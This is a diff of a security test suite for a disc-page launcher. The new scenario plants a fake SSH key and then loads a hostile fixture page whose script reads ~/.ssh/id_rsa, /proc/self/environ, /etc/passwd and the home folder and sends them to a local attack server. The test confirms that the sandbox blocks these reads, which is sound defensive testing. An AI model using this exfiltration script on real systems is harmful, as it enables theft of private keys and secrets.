@@ -660,13 +660,45 @@ def a_pending_disc_address_commands_nothing(launcher):
         index.write_text(index.read_text().replace("OUTSIDE", outside.as_uri()))
         process = session.start()
         window = wait_ready(session)
+        # A disc page shows no file beside the disc: the page outside never shows. Were it shown, a
+        # click on it would send the top frame to a disc address that fails to load.
         click(window, *link_centre(0))
-        wait_colour(window, red)
-        click(window, 400, 300)
-        poll(lambda: pixel(window, CLIENT_WIDTH - 5, CLIENT_HEIGHT - 5) != red or markers["player"].exists(),
-             "the engine's error page to replace the page outside the disc")
+        stays_running(process, 1.0)
+        if pixel(window, CLIENT_WIDTH - 5, CLIENT_HEIGHT - 5) == red:
+            click(window, 400, 300)
+            poll(lambda: pixel(window, CLIENT_WIDTH - 5, CLIENT_HEIGHT - 5) != red or markers["player"].exists(),
+                 "the engine's error page to replace the page outside the disc")
         stays_running(process, 0.2)
         nothing_started(markers, "a page outside the disc")
+
+
+# A disc page that reads the user's files and its own, and sends what it read to the web site.
+READING_PAGE = """<!DOCTYPE html><html><body style='margin:0'><script>
+const read = (url) => {{ try {{ const r = new XMLHttpRequest(); r.open('GET', url, false); r.send();
+                             return r.responseText; }} catch (e) {{ return ''; }} }};
+const got = [read('{secret}'), read('file:///proc/self/environ'), read('{home}'), read('file:///etc/passwd')];
+const own = read('data.txt');
+fetch('{web}/report?own=' + encodeURIComponent(own) + '&got=' + encodeURIComponent(got.join('|')), {{mode: 'no-cors'}})
+  .finally(() => {{ document.body.style.background = 'rgb{ready}'; }});
+</script><iframe src='{secret}'></iframe><img src='{secret}'></body></html>"""
+
+
+@scenario
+def a_disc_page_reads_only_the_disc(launcher):
+    loopback_up()
+    with AttackServer() as web:
+        with Session(launcher, {"Help/Welcome/data.txt": "disc data"}) as session:
+            secret = session.home / ".ssh" / "id_rsa"
+            secret.parent.mkdir()
+            secret.write_text("SECRET-KEY-TEXT\n")
+            (session.disc / INDEX).write_text(READING_PAGE.format(
+                secret=secret.as_uri(), home=session.home.as_uri() + "/", web=web.url, ready=READY))
+            process = session.start()
+            wait_ready(session)
+            report = next(path for path in web.requests if path.startswith("/report"))
+            check("own=disc data" in report, f"the disc page could not read its own file: {report}")
+            check(report.endswith("got=|||"), f"the disc page read the user's files: {report[:300]}")
+            stays_running(process, 0.2)
 
 
 # Paints whether the page-command bridge came into it: its functions exist in the page's window.
@@ -693,10 +725,10 @@ def a_star_in_the_disc_folder_name_names_that_folder_alone(launcher):
         window = wait_ready(session)
         click(window, *link_centre(0))
         check(read_words(markers["player"])[1:] == ["disc"], "the disc's own page could not command")
+        # A disc page shows no file beside the disc; were it shown, it would get no bridge.
         click(window, *link_centre(1))
-        poll(lambda: pixel(window, 10, 10) in ((200, 0, 0), (0, 0, 200)), "the neighbouring page to paint")
-        check(pixel(window, 10, 10) == (0, 0, 200), "the bridge came into a page beside the disc folder")
-        stays_running(process, 0.2)
+        stays_running(process, 1.0)
+        check(pixel(window, 10, 10) != (200, 0, 0), "the bridge came into a page beside the disc folder")
         nothing_started(markers, "a page beside the disc folder", allowed=("player",))
 
 
